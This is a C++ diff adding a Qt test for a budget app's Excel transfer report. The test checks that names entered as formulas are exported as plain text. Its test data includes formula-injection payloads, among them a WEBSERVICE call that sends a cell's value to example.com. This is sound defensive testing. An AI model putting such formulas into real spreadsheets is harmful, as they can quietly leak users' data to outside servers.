@@ -8,6 +8,7 @@
 #include "foundation/dbaccess/sqlerrorguard.h"
 #include "foundation/testing/scripted.h"
 #include "foundation/xlsx/reader.h"
+#include "openpyxl_dump.h"
 #include "reports/transfer_cost/formtrreport1.h"
 #include "reports/transfer_cost/formtrreport2.h"
 #include "reports/transfer_cost/transferreport.h"
@@ -21,6 +22,8 @@
 #include <QRadioButton>
 #include <QTest>
 #include <QToolTip>
+
+#include <tuple>
 
 using budgetdb::TestDb;
 
@@ -101,6 +104,8 @@ private slots:
     void datePicker();
     void workingCopyOpen();
     void dialogs();
+    void textsLikeFormulasStayTexts_data();
+    void textsLikeFormulasStayTexts();
 };
 
 void TstTransferReports::allTransfers_data()
@@ -452,6 +457,66 @@ void TstTransferReports::dialogs()
     QCOMPARE(all.windowTitle(), QStringLiteral("รายงานการโอนเงินรวมทั้งหมด"));
     QVERIFY(!all.findChild<QComboBox *>(QStringLiteral("CBB_DEP_ID")));
     QVERIFY2(problems.isEmpty(), qPrintable(problems.join(QLatin1Char('\n'))));
+}
+
+// A transfer item and a sub-activity name typed as a formula are printed as
+// the texts they are: the workbook holds no formula of them, for our reader
+// and for openpyxl.
+void TstTransferReports::textsLikeFormulasStayTexts_data()
+{
+    QTest::addColumn<int>("backend");
+    QTest::addColumn<QString>("text");
+    const char *const texts[] = {
+        "=1+1",
+        "=HYPERLINK(\"http://example.com/\",\"ดูรายละเอียด\")",
+        "=WEBSERVICE(\"http://example.com/?x=\"&A4)",
+        "+1+1",
+        "-1+2",
+        "@SUM(G4:G6)",
+    };
+    for (int b : {int(TestDb::SQLite), int(TestDb::PostgreSQL)})
+        for (const char *t : texts)
+            QTest::addRow("%s %s", b == TestDb::SQLite ? "sqlite" : "postgresql", t) << b << QString::fromUtf8(t);
+}
+
+void TstTransferReports::textsLikeFormulasStayTexts()
+{
+    QFETCH(int, backend);
+    QFETCH(QString, text);
+    CostYear year{TestDb::Backend(backend)};
+    COSTYEAR_REQUIRE(year);
+    const auto literal = [](QString t) { return QLatin1Char('\'') + t.replace(QLatin1Char('\''), QStringLiteral("''")) + QLatin1Char('\''); };
+    QString error;
+    QVERIFY2(year.db().exec(QStringLiteral("DB_MIS1"),
+                            QStringLiteral("update mis.ActivityTransfer set Item=%1 where Transfer_No='62000001'")
+                                .arg(literal(text)), &error), qPrintable(error));
+    const QString name = text + QStringLiteral(" งานสอน");
+    QVERIFY2(year.db().exec(QStringLiteral("DB_MIS1"),
+                            QStringLiteral("update mis.Activity set Act_Name=%1 where Act_Id='101101010121'")
+                                .arg(literal(name)), &error), qPrintable(error));
+    ScriptedSeams ui;
+    dbaccess::SqlErrorGuard sqlGuard;
+    FORMTRREPORT2 form;
+    setDates(form, QStringLiteral("01/10/2018"), QStringLiteral("31/10/2018"));
+    QTest::mouseClick(form.printButton(), Qt::LeftButton);
+    QVERIFY2(ui.boxes.shown.isEmpty(), qPrintable(ui.boxes.texts().join(QLatin1Char('|'))));
+    const QString path = year.reportFolder() + "TFReport2_p.xlsx";
+    // 62000001 is the second row (5): A gives to C; 62000002 (row 6): C gives back to A.
+    const QByteArray nameBytes = name.toUtf8();
+    const QByteArray textBytes = text.toUtf8();
+    Transfer t1 = kT1, t2 = kT2;
+    t1.fromName = nameBytes.constData();
+    t1.item = textBytes.constData();
+    t2.toName = nameBytes.constData();
+    const QString diff = expected({kT5, t1, t2}, true).compare(path, 4, 11);
+    QVERIFY2(diff.isEmpty(), qPrintable(diff));
+    xlsx::Reader book(path);
+    OpenpyxlDump dump(path);
+    for (const auto &[cell, r, c] : {std::tuple{"D5", 5, 4}, std::tuple{"F5", 5, 6}, std::tuple{"I6", 6, 9}}) {
+        QCOMPARE(book.type(r, c), xlsx::Reader::CellType::Text);
+        if (dump.available())
+            QCOMPARE(dump.cell(QLatin1String(cell)).value(QStringLiteral("type")).toString(), QStringLiteral("s"));
+    }
 }
 
 QTEST_MAIN(TstTransferReports)
